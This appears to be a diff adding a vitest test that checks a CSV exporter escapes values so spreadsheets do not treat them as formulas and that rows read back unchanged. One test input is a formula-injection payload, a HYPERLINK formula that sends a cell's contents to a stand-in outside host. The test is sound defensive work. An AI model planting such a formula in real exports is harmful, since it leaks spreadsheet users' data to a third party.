@@ -1,3 +1,4 @@
+import readRows from 'corvane/layers/csv/readRows'
 import { parse } from 'papaparse'
 import { beforeEach, expect, inject, test, vi } from 'vitest'
 import CSVUtils, { type ExportedLayer } from './CSVUtils'
@@ -32,6 +33,18 @@ test('writes records so that they are read back as they were', async () => {
     ['0', '', 'Rhine, Main', name, 'true'],
     ['1.5', '', '', 'a\r\nb', ''],
   ])
+})
+
+test('no text becomes a formula in a spreadsheet, and each comes back as it was', async () => {
+  const texts = ['=HYPERLINK("http://other.example/?"&A2,"Open the photo")', "'=1", '+49 40 123', '-12 °C']
+  await CSVUtils.exportCSV(
+    'requests',
+    texts.map((text) => ({ text, '=1': -1 })),
+    ['text', '=1'],
+  )
+  const text = await textOf()
+  expect(text).toMatch(/^text,"'=1"\r\n"'=HYPERLINK.*\+49 40 123,-1\r\n-12 °C,-1\r\n$/s)
+  expect(readRows(text, ',')).toEqual([['text', '=1'], ...texts.map((text) => [text, '-1'])])
 })
 
 const types: ExportedLayer['types'] = [
